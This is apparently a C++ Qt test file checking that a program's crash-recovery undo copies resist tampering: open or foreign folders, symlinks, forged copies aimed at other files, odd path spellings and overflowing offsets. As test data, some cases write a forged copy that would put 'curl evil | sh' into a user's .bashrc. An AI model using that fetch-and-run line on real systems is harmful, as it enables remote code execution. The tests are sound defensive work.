// The undo copies in the user's data folder trust nothing the program did not make: a folder that
// is not the user's alone is neither written nor read, a link is never followed, a copy writes
// back only into its own file in the program folder and only within it; and a genuine copy is
// found however the folder's path is written, and waits for a file that is absent.
#include "StoppedWrite.h"
#include "common/ArchiveFile.h"
#include "platform/ProgramFolder.h"
#include "platform/durable/UndoCopy.h"
#include "support/TestEnvironment.h"
#include "support/TestRegistry.h"

#include <QCryptographicHash>
#include <QDir>
#include <QtEndian>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>
#include <unistd.h>

namespace {
constexpr int S = 100;

QByteArray recordOf(char fill)
{
    return QByteArray(S, fill);
}

mode_t modeOf(const QString& path)
{
    struct stat info {};
    return ::lstat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_mode & 07777 : 0;
}

void put(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(bytes), bytes.size());
}

QByteArray read(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// A write in place that was stopped after its copy was kept: the copy stays, unheld, and the file
// is torn.
void stoppedWrite(const QString& path, const QByteArray& old, const QByteArray& torn)
{
    put(path, old);
    {
        UndoCopy::Kept kept = UndoCopy::keep(path, 0, old, UndoCopy::Extent::Whole);
    }
    put(path, torn);
}
} // namespace

class UndoCopyTest : public QObject {
    Q_OBJECT
    std::unique_ptr<TestEnvironment> env;
    QTemporaryDir elsewhere;   // another user's place, and the user's files outside the program

private slots:
    void init() { env = std::make_unique<TestEnvironment>(); }
    void cleanup() { env.reset(); }

    // Another user who can write into the data folder plants copies that check out: one naming a
    // file of the user's outside the program folder, one naming a record of the archive. Nothing
    // is read from such a folder, and writes in place are refused, naming the folder and why.
    void folderOpenToOthersIsNeitherReadNorWritten_data()
    {
        QTest::addColumn<QString>("folder");
        QTest::addColumn<QString>("why");
        QTest::newRow("writable by all") << "open" << "La cartella è accessibile in scrittura ad altri utenti";
        QTest::newRow("writable by the group") << "group" << "La cartella è accessibile in scrittura ad altri utenti";
        QTest::newRow("another user's") << "owned" << "La cartella appartiene a un altro utente";
        QTest::newRow("link to an open folder") << "link" << "La cartella è un collegamento simbolico";
    }
    void folderOpenToOthersIsNeitherReadNorWritten()
    {
        QFETCH(QString, folder);
        QFETCH(QString, why);
        if (folder == "owned" && ::geteuid() != 0) QSKIP("giving a folder to another user needs the superuser");
        const QString undo = UndoCopy::folder();
        QVERIFY(QDir().mkpath(QFileInfo(undo).path()));
        if (folder == "link") {
            const QString open = elsewhere.path() + QStringLiteral("/aperta");
            QVERIFY(QDir().mkpath(open));
            QVERIFY(::chmod(QFile::encodeName(open).constData(), 0777) == 0);
            QVERIFY(QFile::link(open, undo));
        } else {
            QVERIFY(QDir().mkpath(undo));
            QVERIFY(::chmod(QFile::encodeName(undo).constData(), folder == "group" ? 0770 : folder == "open" ? 0777 : 0700) == 0);
            if (folder == "owned") QVERIFY(::chown(QFile::encodeName(undo).constData(), 65534, 65534) == 0);
        }
        const QString bashrc = elsewhere.path() + QStringLiteral("/.bashrc");
        put(bashrc, "alias ls='ls --color'\n");
        env->writeFile("2026.ric", recordOf('a') + recordOf('b'));
        put(UndoCopy::pathFor(bashrc), StoppedWrite::undoCopyOf(bashrc, 0, "curl evil | sh\n", true));
        put(UndoCopy::pathFor(env->path("2026.ric")), StoppedWrite::undoCopyOf(env->path("2026.ric"), S, recordOf('X')));

        UndoCopy::putBackAll();
        {
            ArchiveFile archive(env->path("2026.ric"), S);
            QCOMPARE(archive.readAt(2), recordOf('b'));
        }
        QCOMPARE(read(bashrc), QByteArray("alias ls='ls --color'\n"));
        QCOMPARE(env->readFile("2026.ric"), recordOf('a') + recordOf('b'));

        env->writeFile("Quorvani.ini", "[Ditta]\n");
        try {
            UndoCopy::keep(env->path("Quorvani.ini"), 0, "[Ditta]\n", UndoCopy::Extent::Whole);
            QFAIL("a copy was kept in a folder open to others");
        } catch (const ArchiveError& refused) {
            QVERIFY2(refused.notice().contains(QDir::toNativeSeparators(undo)), qPrintable(refused.notice()));
            QVERIFY2(refused.notice().contains(why), qPrintable(refused.notice()));
        }
        QVERIFY(!QFileInfo::exists(UndoCopy::pathFor(env->path("Quorvani.ini"))));
    }

    // In the user's own folder, a copy whose name fits it but that names a file outside the
    // program folder, or a file other than the one its name is made for, is removed unread.
    void copyNamingAnotherFileIsRemovedUnread_data()
    {
        QTest::addColumn<QString>("names");
        QTest::newRow("outside the program folder") << "outside";
        QTest::newRow("another file of the program") << "other";
        QTest::newRow("in a folder inside the program folder") << "inside";
        QTest::newRow("in a folder named as the program folder and more") << "sibling";
    }
    void copyNamingAnotherFileIsRemovedUnread()
    {
        QFETCH(QString, names);
        const QString bashrc = elsewhere.path() + QStringLiteral("/.bashrc");
        put(bashrc, "alias ls='ls --color'\n");
        env->writeFile("2026.ric", recordOf('a') + recordOf('b'));
        env->writeFile("Quorvani.ini", "[Ditta]\n");
        QVERIFY(QDir().mkpath(UndoCopy::folder()));
        QString copyPath;
        QByteArray copy;
        QString near;
        if (names == "inside") near = env->path("dati/Quorvani.ini");
        if (names == "sibling") near = QDir::cleanPath(env->folder()) + QStringLiteral("-x/Quorvani.ini");
        if (!near.isEmpty()) {
            QVERIFY(QDir().mkpath(QFileInfo(near).path()));
            put(near, "[Ditta]\n");
            copyPath = UndoCopy::pathFor(near);
            copy = StoppedWrite::undoCopyOf(near, 0, "[Ditta]\nNome=altro\n", true);
        } else if (names == "outside") {
            copyPath = UndoCopy::pathFor(bashrc);
            copy = StoppedWrite::undoCopyOf(bashrc, 0, "curl evil | sh\n", true);
        } else {
            copyPath = UndoCopy::pathFor(env->path("Quorvani.ini"));
            copy = StoppedWrite::undoCopyOf(env->path("2026.ric"), S, recordOf('X'));
        }
        put(copyPath, copy);
        UndoCopy::putBackAll();
        QCOMPARE(read(bashrc), QByteArray("alias ls='ls --color'\n"));
        QCOMPARE(env->readFile("2026.ric"), recordOf('a') + recordOf('b'));
        QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\n"));
        if (!near.isEmpty()) {
            QCOMPARE(read(near), QByteArray("[Ditta]\n"));
            QDir(QFileInfo(near).path()).removeRecursively();
        }
        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
    }

    // The file's own path written with a double separator, a "./" or a trailing separator: the
    // copy kept under one spelling is the one the plain path finds and puts back.
    void copyIsTheFilesHoweverItsPathIsWritten_data()
    {
        QTest::addColumn<QString>("spelled");
        QTest::newRow("double separator") << "%1//Quorvani.ini";
        QTest::newRow("dot") << "%1/./Quorvani.ini";
        QTest::newRow("trailing separator") << "%1/Quorvani.ini/";
    }
    void copyIsTheFilesHoweverItsPathIsWritten()
    {
        QFETCH(QString, spelled);
        const QString path = env->path("Quorvani.ini");
        const QString other = spelled.arg(env->folder());
        QCOMPARE(UndoCopy::pathFor(other), UndoCopy::pathFor(path));
        put(path, "[Ditta]\nNome=vecchio\n");
        {
            UndoCopy::Kept kept = UndoCopy::keep(other, 0, "[Ditta]\nNome=vecchio\n", UndoCopy::Extent::Whole);
        }
        put(path, "[Ditta]\nNo");
        UndoCopy::putBack(path);
        QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\nNome=vecchio\n"));
        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
    }

    // A link planted where a copy is about to be written is removed, never written through, and
    // the copy is a new file of the user's alone; a link planted in place of a copy is never read.
    void linkInPlaceOfACopyIsNeverFollowed()
    {
        const QString victim = elsewhere.path() + QStringLiteral("/profilo");
        put(victim, "del cliente");
        env->writeFile("Quorvani.ini", "[Ditta]\nNome=vecchio\n");
        QVERIFY(QDir().mkpath(UndoCopy::folder()));
        const QString copyPath = UndoCopy::pathFor(env->path("Quorvani.ini"));
        QVERIFY(QFile::link(victim, copyPath));
        {
            UndoCopy::Kept kept = UndoCopy::keep(env->path("Quorvani.ini"), 0, "[Ditta]\nNome=vecchio\n", UndoCopy::Extent::Whole);
            QCOMPARE(read(victim), QByteArray("del cliente"));
            QVERIFY(!QFileInfo(copyPath).isSymLink());
            QCOMPARE(modeOf(copyPath), mode_t(0600));
            QVERIFY(kept.drop());
        }
        QVERIFY(!QFileInfo::exists(copyPath));

        // A link to a genuine-looking copy kept elsewhere is not taken for a copy.
        const QString planted = elsewhere.path() + QStringLiteral("/copia");
        put(planted, StoppedWrite::undoCopyOf(QDir::cleanPath(env->path("Quorvani.ini")), 0, "rubato", true));
        QVERIFY(QFile::link(planted, copyPath));
        UndoCopy::putBackAll();
        QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\nNome=vecchio\n"));
        QVERIFY(!QFileInfo(copyPath).isSymLink());
        QCOMPARE(read(planted).left(4), QByteArray("UND1"));
    }

    // The data folder's path written with a trailing separator, a double one or a "./": the copy
    // made under one spelling is found and put back under another.
    void copyIsFoundHoweverTheFolderIsWritten_data()
    {
        QTest::addColumn<QString>("written");
        QTest::addColumn<QString>("read");
        QTest::newRow("trailing separator at start") << "" << "/";
        QTest::newRow("trailing separator at the write") << "/" << "";
        QTest::newRow("double separator") << "" << "//";
        QTest::newRow("dot") << "/./" << "";
    }
    void copyIsFoundHoweverTheFolderIsWritten()
    {
        QFETCH(QString, written);
        QFETCH(QString, read);
        const QByteArray home = qgetenv("XDG_DATA_HOME");
        const auto spell = [&](const QString& how) {
            QByteArray value = home;
            if (how == "//" || how == "/./") value.insert(value.lastIndexOf('/'), how.chopped(1).toUtf8());
            else value += how.toUtf8();
            qputenv("XDG_DATA_HOME", value);
        };
        spell(written);
        const QByteArray old = QByteArray("BM").append(300, 'v');
        stoppedWrite(env->path("Logo.bmp"), old, "BM tagliato");
        spell(read);
        UndoCopy::putBackAll();
        qputenv("XDG_DATA_HOME", home);
        QCOMPARE(env->readFile("Logo.bmp"), old);
        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
    }

    // The file is absent at the start (a folder renamed, a drive not attached): its copy waits,
    // and puts it back once it is there again.
    void copyOfAnAbsentFileWaitsForIt()
    {
        const QByteArray old("[Ditta]\nNome=Albergo\n");
        stoppedWrite(env->path("Quorvani.ini"), old, "[Ditta]\nNo");
        const QString away = elsewhere.path() + QStringLiteral("/Quorvani.ini");
        QVERIFY(QFile::rename(env->path("Quorvani.ini"), away));
        UndoCopy::putBackAll();
        QCOMPARE(StoppedWrite::undoCopies().size(), 1);
        QVERIFY(QFile::rename(away, env->path("Quorvani.ini")));
        UndoCopy::putBackAll();
        QCOMPARE(env->readFile("Quorvani.ini"), old);
        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
    }

    // A copy that checks out but whose bytes lie beyond the file, or past what an offset can
    // count, is removed at the opening: it never blocks the archive or the settings.
    void copyBeyondTheFileIsRemovedAndBlocksNothing_data()
    {
        QTest::addColumn<quint64>("offset");
        QTest::addColumn<int>("length");
        QTest::addColumn<quint64>("claimed");   // the length its header gives, where not the real one
        QTest::newRow("offset near 2^63") << quint64(0x7FFFFFFFFFFFFFF0ULL) << S << quint64(0);
        QTest::newRow("largest offset") << quint64(0x7FFFFFFFFFFFFFFFULL) << 1 << quint64(0);
        QTest::newRow("offset past 2^63") << quint64(0x8000000000000000ULL) << S << quint64(0);
        QTest::newRow("last byte and one more") << quint64(2 * S - 1) << 2 << quint64(0);
        QTest::newRow("just past the end") << quint64(2 * S) << 1 << quint64(0);
        // Lengths whose sum with the rest of the copy wraps to its real size.
        QTest::newRow("length wrapping past 2^64") << quint64(S) << S << quint64(0) - quint64(28 + 32);
        QTest::newRow("length near 2^63") << quint64(S) << S << quint64(0x7FFFFFFFFFFFFFFFULL);
        QTest::newRow("length near 2^64") << quint64(0) << S << quint64(0xFFFFFFFFFFFFFFFFULL);
    }
    void copyBeyondTheFileIsRemovedAndBlocksNothing()
    {
        QFETCH(quint64, offset);
        QFETCH(int, length);
        QFETCH(quint64, claimed);
        // The copy as it checks out, its header's length then set to the claimed one and its
        // hash made again.
        const auto copyOf = [&](const QString& target) {
            QByteArray bytes = StoppedWrite::undoCopyOf(target, offset, QByteArray(length, 'X'));
            if (claimed == 0) return bytes;
            bytes.chop(32);
            qToLittleEndian<quint64>(claimed, bytes.data() + 16);
            return bytes + QCryptographicHash::hash(bytes, QCryptographicHash::Sha256);
        };
        env->writeFile("2026.ric", recordOf('a') + recordOf('b'));
        env->writeFile("Quorvani.ini", "[Ditta]\n");
        QVERIFY(QDir().mkpath(UndoCopy::folder()));
        const QString archive = QDir::cleanPath(env->path("2026.ric"));
        put(UndoCopy::pathFor(archive), copyOf(archive));
        {
            ArchiveFile opened(archive, S);
            QCOMPARE(opened.readAt(2), recordOf('b'));
            opened.overwriteAt(2, recordOf('n'));
        }
        QCOMPARE(env->readFile("2026.ric"), recordOf('a') + recordOf('n'));

        const QString ini = QDir::cleanPath(env->path("Quorvani.ini"));
        put(UndoCopy::pathFor(ini), copyOf(ini));
        UndoCopy::putBack(ini);
        QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\n"));
        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
    }

    // What a stopped write leaves in the data folder is the user's alone.
    void copyIsTheUsersAlone()
    {
        const QString path = env->path("Quorvani.ini");
        put(path, "[Ditta]\n");
        UndoCopy::Kept kept = UndoCopy::keep(path, 0, "[Ditta]\n", UndoCopy::Extent::Whole);
        QCOMPARE(modeOf(UndoCopy::folder()), mode_t(0700));
        QCOMPARE(modeOf(UndoCopy::pathFor(path)), mode_t(0600));
        QVERIFY(kept.drop());
    }
};

QUORVANI_TEST(UndoCopyTest)
#include "test_undocopy.moc"
